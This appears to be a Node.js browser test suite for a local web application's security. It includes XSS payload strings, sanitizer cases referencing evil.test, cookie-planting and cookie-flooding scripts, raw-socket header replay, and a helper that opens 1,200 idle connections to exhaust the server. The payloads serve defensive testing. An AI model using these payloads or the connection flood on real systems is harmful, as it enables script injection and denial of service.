// The pages against other servers on the same machine and against a form page that holds script: a
// server on another port, of 127.0.0.1 or of the run's own address, gets nothing that opens the bridge
// and cannot lock the user out with cookies, a file of the user's data runs nothing, sending the
// browser to a written form page runs nothing, and a form page's link, handlers, frames and covering
// style do nothing in data entry; an opening address another client spent first tells the user so; a
// flood of idle connections leaves the pages answering and is told.

import { test } from 'node:test';
import { spawn } from 'node:child_process';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import { startProgram, openBrowser, launchBrowser, loginAs, takeDownload, takeScreenshot } from './support/harness.mjs';
import { arrangeForm, bridgeCaller } from './support/dataEntryFixture.mjs';

const ENTRY = '/WEBAPP/velmo/collectionProcess/reportEdit/reportEdit.html';
const FORM_FILE = '/WEBAPP/velmo/collectionProcess/dataEdit/content/F1_form.htm';

// What a designer's or an imported form page may hold to take over a data-entry user's page.
const HOSTILE_LOOK =
  '<a href="jav&#x09;ascript:alert(\'link\')" style="position:fixed;left:0;top:0;width:100%;height:100%;z-index:99999;display:block"></a>' +
  '<img src=x onerror="alert(\'img\')">' +
  '<svg><script>alert(\'svg\')</script></svg>' +
  '<iframe srcdoc="<script>parent.alert(\'frame\')</script>"></iframe>' +
  '<form action="javascript:alert(\'form\')"><button>提交</button></form>' +
  '<div class=cover style="position:fixed;inset:0;z-index:99999;background:red;margin-top:-500px;color:blue">盖住</div>' +
  '<style>body{display:none}.cover{position:absolute;top:0}table td{background-image:url(/x.png);color:green}</style>';

// A server of another program on the machine: it records what browsers send it and serves a page
// that runs `script` (the query's "s"), as any web page may; it lets any page read it and send it any
// header (so a page that would send our secret to it would indeed send it).
async function startOtherServer(host) {
  const seen = [];
  const server = http.createServer((request, response) => {
    seen.push({ url: request.url, cookie: request.headers.cookie || '', headers: request.headers });
    const script = new URL(request.url, 'http://x').searchParams.get('s') || '';
    const open = { 'Access-Control-Allow-Origin': '*', 'Access-Control-Allow-Headers': '*', 'Access-Control-Allow-Methods': '*' };
    if (request.method === 'OPTIONS') {
      response.writeHead(204, open);
      response.end();
      return;
    }
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', ...open });
    response.end(`<!DOCTYPE html><html><body>other<script>${script}</script></body></html>`);
  });
  await new Promise((resolve) => server.listen(0, host, resolve));
  const origin = `http://${host}:${server.address().port}`;
  return { seen, origin, page: (script) => `${origin}/?s=${encodeURIComponent(script)}`, close: () => server.close() };
}

test('other servers on the machine neither get the secret, nor shadow it, nor run script through a form page', async () => {
  const program = await startProgram();
  const loopback = await startOtherServer('127.0.0.1');
  let sameHost = null;
  let browser = null;
  try {
    const host = new URL(program.origin).hostname;
    assert.notEqual(host, '127.0.0.1');
    sameHost = await startOtherServer(host);
    browser = await openBrowser(program);
    const { page, context } = browser;
    const dialogs = [];
    context.on('page', (opened) => opened.on('dialog', (d) => { dialogs.push(d.message()); d.dismiss(); }));
    page.on('dialog', (d) => { dialogs.push(d.message()); d.dismiss(); });
    await loginAs(page, program, 'system', 'system');
    const cookieName = `tabron-${new URL(program.origin).port}`;

    // A page of 127.0.0.1 at another port is sent no cookie of ours.
    const other = await context.newPage();
    await other.goto(loopback.page(''));
    assert.ok(loopback.seen.length > 0);
    assert.ok(loopback.seen.every((r) => !r.cookie.includes('tabron-')), JSON.stringify(loopback.seen));

    // Cookies of the secret's name with another value, planted by a page of 127.0.0.1 and by one on
    // our own address at another port, lock nobody out: the commands the arrangement runs still pass.
    const plant = `document.cookie='${cookieName}=0000; path=/.tabron/bridge';document.cookie='${cookieName}=1111; path=/'`;
    await other.goto(loopback.page(plant));
    await other.goto(sameHost.page(plant));
    const form = await arrangeForm(bridgeCaller(page), {
      cols: [{ code: 'QTY', name: '数量', type: 'NINT' }],
      rows: [{ code: 'R1', name: '一季' }],
      lookExtra: HOSTILE_LOOK,
    });
    await bridgeCaller(page)('dataEdit_getPageURL', { form_code: 'F1' });

    // Another server sends the browser to the written form page: nothing of it runs.
    await other.goto(loopback.page(`location.href=${JSON.stringify(program.origin + FORM_FILE)}`));
    await other.waitForURL(program.origin + FORM_FILE);
    await other.waitForLoadState('load');
    assert.deepEqual(dialogs, []);
    // Opened directly by the user, the page shows and runs nothing either.
    const direct = await other.goto(program.origin + FORM_FILE);
    assert.equal(direct.status(), 200);
    assert.match(direct.headers()['content-security-policy'], /^sandbox;.*script-src 'none'/);
    assert.deepEqual(dialogs, []);

    // The kit's reading of a form page, for what else a stored page may try: what it keeps, what not.
    const cases = [
      ['<table><tr><td class=dc data-sid=1 style="position:fixed;z-index:9;color:red;width:10px;top:0">x</td></tr></table>',
        ['<td class="dc" data-sid="1" style="color: red; width: 10px;">x</td>'], ['position', 'z-index', 'top']],
      ['<a href="http://evil.test/">去</a><a href="javascript:alert(1)">看</a>', ['去看'], ['<a', 'href']],
      ['<IMG SRC="javascript:alert(1)"><img src="http://evil.test/x.png"><img src="data:text/html;base64,PHNjcmlwdD4=">',
        ['<img><img><img>'], ['src']],
      ['<img src="data:image/png;base64,AAAA" alt=标志>', ['<img src="data:image/png;base64,AAAA" alt="标志">'], []],
      ['<p onclick=alert(1) id=kit name=x OnMouseOver=alert(2) data-yc=R1>段</p>', ['<p data-yc="R1">段</p>'], ['on', 'id=', 'name=']],
      ['<math><mi xlink:href="javascript:alert(1)">数</mi></math><noscript><img src=x onerror=alert(1)></noscript>', [], ['数', 'img', 'math']],
      ['<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', [], ['onerror', 'alert']],
      ['<style>@import url(http://evil.test/a.css);td{color:red;position:fixed;background:url(http://evil.test/b.png)}</style><b>粗</b>',
        ['.kit-form-page :is(td){color: red;', '<b>粗</b>'], ['import', 'position', 'url(']],
      ['<div style="margin-top:-900px;margin-left:4px;background-image:url(x)">移</div>', ['<div style="margin-left: 4px;">移</div>'], ['-900', 'url']],
      // A margin computed to a negative length folds the form away as a plain negative one does.
      ['<div style="margin-top:calc(0px - 300px);margin-bottom:min(-5px, 0px);margin-left:max(-9px, -3px);margin-right:clamp(-40px, -30px, -20px)">算</div><p style="margin:2em 5%">留</p>',
        ['<div>算</div>', '<p style="margin: 2em 5%;">留</p>'], ['calc', 'min(', 'max(', 'clamp', '-3']],
    ];
    for (const [html, kept, dropped] of cases) {
      const read = await page.evaluate(async (text) => {
        const kit = await import('/WEBAPP/velmo/common/kit/kit.js');
        return kit.readFormPage(text).innerHTML;
      }, html);
      for (const part of kept) assert.ok(read.includes(part), `${html}\n  -> ${read}\n  lacks ${part}`);
      for (const part of dropped) assert.ok(!read.toLowerCase().includes(part.toLowerCase()), `${html}\n  -> ${read}\n  keeps ${part}`);
    }

    // A page nested past a few hundred deep is never parsed (the parser's time grows with the square of
    // the depth): its words are shown with a note, and neither its markup nor its script. One within the
    // bound is read as ever, and elements nesting deeper than it only through cells keep their text.
    const deep = await page.evaluate(async () => {
      const kit = await import('/WEBAPP/velmo/common/kit/kit.js');
      const depthOf = (read) => {
        let depth = 0;
        for (let node = read.querySelector('div,table'); node; node = node.querySelector(':scope > div, :scope td > table')) depth++;
        return depth;
      };
      const started = performance.now();
      const huge = kit.readFormPage('<div>'.repeat(100000) + '深<script>alert(1)</script>&lt;' + '</div>'.repeat(100000));
      const ms = performance.now() - started;
      const within = kit.readFormPage('<div>'.repeat(300) + '浅' + '</div>'.repeat(300));
      const cells = kit.readFormPage('<table><tr><td>'.repeat(200) + '格' + '</td></tr></table>'.repeat(200));
      return {
        huge: { text: huge.textContent, elements: huge.querySelectorAll('*').length, quick: ms < 5000 },
        within: { depth: depthOf(within), text: within.textContent },
        cells: { text: cells.textContent, deepest: Math.max(...[...cells.querySelectorAll('*')].map((e) => {
          let d = 0;
          for (let n = e; n && n !== cells; n = n.parentElement) d++;
          return d;
        })) },
      };
    });
    assert.deepEqual(deep.huge, { text: '表样页面的元素嵌套过深，只显示其中的文字深&lt;', elements: 1, quick: true });
    assert.deepEqual(deep.within, { depth: 300, text: '浅' });
    assert.equal(deep.cells.text, '格');
    assert.ok(deep.cells.deepest <= 301, JSON.stringify(deep.cells));

    // Data entry shows the form's cells and its text, and nothing of the page runs or covers the page:
    // a click anywhere reaches what lies there.
    await page.goto(program.origin + ENTRY);
    await page.locator('#formSelect option').first().waitFor({ state: 'attached' });
    await page.getByRole('button', { name: '新建报表' }).click();
    const dialog = page.locator('dialog[open]');
    await dialog.getByLabel('单位代码').fill('U1');
    await dialog.getByLabel('单位名称').fill('多福巷一厂');
    await dialog.getByLabel('单位代码').press('Enter');
    const cell = page.locator(`td[data-sid="1"][data-yc="R1"][data-xc="QTY"]`);
    await cell.waitFor();
    await page.mouse.click(640, 450);
    await page.mouse.click(5, 5);
    await cell.click();
    await page.keyboard.type('12');
    assert.equal(await page.inputValue('.sheet input.cell-input'), '12');
    const shown = await page.evaluate(() => {
      const sheet = document.querySelector('.sheet-page');
      const cover = sheet.querySelector('.cover');
      return {
        hostile: [...sheet.querySelectorAll('a,svg,script,iframe,form,button,[onerror],[href]')].map((e) => e.outerHTML).join(),
        cover: cover && getComputedStyle(cover).position,
        coverColor: cover && getComputedStyle(cover).color,
        coverMargin: cover && getComputedStyle(cover).marginTop,
        body: getComputedStyle(document.body).display,
        text: sheet.textContent.includes('盖住') && sheet.textContent.includes('一季'),
      };
    });
    assert.deepEqual(shown, { hostile: '', cover: 'static', coverColor: 'rgb(0, 0, 255)', coverMargin: '0px', body: 'block', text: true });
    assert.deepEqual(dialogs, []);
    assert.equal(form.formId, '1');
  } finally {
    if (browser) await browser.close();
    loopback.close();
    if (sameHost) sameHost.close();
    await program.stop();
  }
});

// Sends one request from a raw socket, as another user's program would, and answers its status line.
function sendRaw(origin, head, body = '') {
  const { hostname, port } = new URL(origin);
  return new Promise((resolve, reject) => {
    const socket = net.connect(Number(port), hostname, () => {
      socket.write(head + `Content-Length: ${Buffer.byteLength(body)}\r\nConnection: close\r\n\r\n` + body);
    });
    let answer = '';
    socket.setEncoding('utf8');
    socket.on('data', (chunk) => { answer += chunk; });
    socket.on('end', () => resolve(answer.split('\r\n')[0]));
    socket.on('error', reject);
  });
}

test('a server beside ours gets nothing that opens the bridge, its cookies change nothing, and user files run nothing', async () => {
  const program = await startProgram();
  let neighbour = null;
  let browser = null;
  try {
    neighbour = await startOtherServer(new URL(program.origin).hostname);
    browser = await openBrowser(program);
    const { page, context } = browser;
    await loginAs(page, program, 'system', 'system');
    const kitCall = (name, params) => page.evaluate(async ([command, parameter]) => {
      const kit = await import('/WEBAPP/velmo/common/kit/kit.js');
      return (await kit.call(command, parameter, { quiet: true })).state;
    }, [name, params]);

    // The user clicks a link to it in one of our pages. Its page asks its own origin (the browser sends
    // every cookie of the host) and floods the host with cookies.
    const flood = "fetch('/own',{credentials:'include'}).then(function(){for(var i=0;i<200;i++)" +
      "document.cookie='junk'+i+'='+'x'.repeat(100)+'; path=/';document.title='done';})";
    await page.evaluate((href) => {
      const link = document.createElement('a');
      link.href = href;
      link.textContent = '邻居的链接';
      document.body.prepend(link);
    }, neighbour.page(flood));
    await page.getByText('邻居的链接').click();
    await page.waitForFunction(() => document.title === 'done');
    assert.ok(neighbour.seen.some((r) => r.url === '/own'), JSON.stringify(neighbour.seen));
    assert.ok((await context.cookies(program.origin)).length >= 150);

    // What it received, replayed against the bridge from a raw socket with our Host and Origin: refused.
    const host = new URL(program.origin).host;
    for (const received of neighbour.seen) {
      const copied = Object.entries(received.headers)
        .filter(([name]) => !['host', 'origin', 'content-length', 'connection', 'sec-fetch-site'].includes(name))
        .map(([name, value]) => `${name}: ${value}\r\n`).join('');
      const body = JSON.stringify({ run: 'login', method: 'login_local', parameter: '{"login_Name":"system","login_Pwd":"system"}' });
      const head = `POST /.tabron/bridge HTTP/1.1\r\nHost: ${host}\r\nOrigin: ${program.origin}\r\n${copied}Content-Type: application/json\r\n`;
      assert.match(await sendRaw(program.origin, head, body), /^HTTP\/1\.1 403/, received.url);
      assert.match(await sendRaw(program.origin, `GET /.tabron/mode HTTP/1.1\r\nHost: ${host}\r\n${copied}`), /^HTTP\/1\.1 403/);
    }

    // Back on our pages the flood changes nothing: pages load and commands run.
    await page.goto(program.origin + '/WEBAPP/velmo/main.htm');
    await page.locator('body[data-session=ready]').waitFor({ state: 'attached' });
    assert.equal(await kitCall('login_login_local', { login_Name: 'system', login_Pwd: 'system' }), '1');

    // Our pages' requests to another server carry no secret of ours, by fetch or by XMLHttpRequest;
    // those to our own origin do.
    const asked = await page.evaluate(async (other) => {
      const viaFetch = await (await fetch(other + '/peek-fetch')).text();
      const viaXhr = await new Promise((resolve) => {
        const request = new XMLHttpRequest();
        request.open('GET', other + '/peek-xhr');
        request.onloadend = () => resolve(request.status);
        request.send();
      });
      const own = (await fetch('/.tabron/mode')).status;
      return { fetched: viaFetch.includes('other'), xhr: viaXhr, own };
    }, neighbour.origin);
    assert.deepEqual(asked, { fetched: true, xhr: 200, own: 200 });
    const peeks = neighbour.seen.filter((r) => r.url.startsWith('/peek'));
    assert.equal(peeks.length, 2, JSON.stringify(peeks));
    for (const peek of peeks) {
      assert.ok(!('x-tabron-secret' in peek.headers), JSON.stringify(peek));
      assert.ok(!/tabron/i.test(peek.headers['access-control-request-headers'] || ''), JSON.stringify(peek));
    }

    // An uploaded page of the user's data: a stranger's request for it is refused; the user's link to it
    // shows it under a sandbox, without our script, nothing of it runs and it loads nothing from another
    // server (its picture would tell that server it was opened); as a download it comes whole.
    const uploadedHtml = '<html><head><meta charset="utf-8"><title>上传</title></head><body><script>document.title="ran";</script>' +
      `<img src="${neighbour.origin}/beacon.png">上传的页</body></html>`;
    const uploaded = await page.evaluate(async (text) => {
      const kit = await import('/WEBAPP/velmo/common/kit/kit.js');
      return kit.uploadFile(new File([text], 'page.htm', { type: 'text/html' }));
    }, uploadedHtml);
    const address = `/.tabron/file/temp/upload/${uploaded.token}/page.htm`;
    const other = await context.newPage();
    assert.equal((await other.goto(program.origin + address)).status(), 403);
    await other.close();
    const followed = page.waitForResponse((r) => r.url().includes('/.tabron/grant/'));
    await page.evaluate((href) => {
      const link = document.createElement('a');
      link.href = href;
      link.textContent = '上传的页';
      document.body.prepend(link);
    }, address);
    await page.getByText('上传的页').click();
    const shown = await followed;
    assert.equal(shown.status(), 200);
    assert.match(shown.headers()['content-security-policy'], /^sandbox; default-src 'none';/);
    assert.equal(await shown.text(), uploadedHtml);
    await page.waitForURL(/\/\.tabron\/grant\//);
    await page.waitForLoadState('load');
    assert.equal(await page.title(), '上传');
    assert.ok(!neighbour.seen.some((r) => r.url.startsWith('/beacon')), JSON.stringify(neighbour.seen));

    // A file without an extension downloads under its own name, through the kit's link.
    await page.goto(program.origin + '/WEBAPP/velmo/main.htm');
    await page.locator('body[data-session=ready]').waitFor({ state: 'attached' });
    fs.mkdirSync(`${program.home}/Export`, { recursive: true });
    fs.writeFileSync(`${program.home}/Export/说明`, '无扩展名');
    await page.evaluate(async () => {
      const kit = await import('/WEBAPP/velmo/common/kit/kit.js');
      kit.offerFiles([{ name: '说明', url: '/.tabron/file/Export/%E8%AF%B4%E6%98%8E' }]);
    });
    const saved = await takeDownload(page, () => page.locator('a.kit-file-link', { hasText: '说明' }).click());
    assert.equal(saved.name, '说明');
    assert.equal(fs.readFileSync(saved.path, 'utf8'), '无扩展名');
  } finally {
    if (browser) await browser.close();
    if (neighbour) neighbour.close();
    await program.stop();
  }
});

test('an opening address another client spent first tells the user so, in words', async () => {
  const program = await startProgram();
  const browser = await launchBrowser();
  try {
    // Another client (another user polling for it) spends the key first and gets the hand-over.
    const taken = await fetch(program.url);
    assert.equal(taken.status, 200);
    const page = await (await browser.newContext({ locale: 'zh-CN' })).newPage();
    const answer = await page.goto(program.url);
    assert.equal(answer.status(), 403);
    await page.getByRole('heading', { name: '这个打开地址已经用过，不能再次使用' }).waitFor();
    assert.match(await page.locator('body').innerText(), /重新启动/);
    assert.equal(await page.evaluate((name) => localStorage.getItem(name), 'tabron-secret'), null);
    await takeScreenshot(page, 'key-spent');
  } finally {
    await browser.close();
    await program.stop();
  }
});

// Another user of the machine (nobody, where the test runs as root) opens 1,200 connections to the
// program and holds them, sending nothing, until its input ends. Answers {opened, end()}.
async function floodConnections(origin, count) {
  const { hostname, port } = new URL(origin);
  const script = `
    const net = require('net');
    let opened = 0, settled = 0;
    const done = () => { if (++settled === ${count}) console.log('ready ' + opened); };
    for (let i = 0; i < ${count}; i++) {
      const socket = net.connect(${Number(port)}, '${hostname}');
      socket.once('connect', () => { opened++; done(); });
      socket.once('error', done);
      socket.on('error', () => {});
    }
    process.stdin.resume();
    process.stdin.on('end', () => process.exit(0));`;
  const asOther = process.getuid && process.getuid() === 0 ? { uid: 65534, gid: 65534 } : {};
  const child = spawn(process.execPath, ['-e', script], { cwd: '/', stdio: ['pipe', 'pipe', 'inherit'], ...asOther });
  const opened = await new Promise((resolve, reject) => {
    let output = '';
    child.stdout.setEncoding('utf8');
    child.stdout.on('data', (chunk) => {
      output += chunk;
      const ready = /ready (\d+)/.exec(output);
      if (ready) resolve(Number(ready[1]));
    });
    child.once('exit', (code) => reject(new Error(`the flood ended (exit ${code}): ${output}`)));
  });
  return { opened, end: () => child.stdin.end() };
}

test('a flood of idle connections from another user leaves the logged-in page answering, and the user is told', async () => {
  const program = await startProgram();
  let browser = null;
  let flood = null;
  try {
    browser = await openBrowser(program);
    const { page } = browser;
    await loginAs(page, program, 'system', 'system');
    flood = await floodConnections(program.origin, 1200);
    // Beyond what the program holds (512 at most) even where its own limit keeps the flood lower.
    assert.ok(flood.opened > 600, String(flood.opened));

    // The page loads again and its commands answer; it says why connections were closed.
    await page.reload();
    await page.locator('body[data-session=ready]').waitFor({ state: 'attached' });
    const notice = page.locator('.kit-notice');
    await notice.waitFor();
    assert.match(await notice.innerText(), /本机有其他程序向本程序建立了大量连接，程序已关闭其中 \d+ 个/);
    assert.match(program.output(), /the page server holds at most \d+ connections and closed \d+ that waited/);
    await takeScreenshot(page, 'connection-flood');
    await notice.getByRole('button', { name: '关闭' }).click();
    assert.equal(await page.locator('.kit-notice').count(), 0);
  } finally {
    if (flood) flood.end();
    if (browser) await browser.close();
    await program.stop();
  }
});
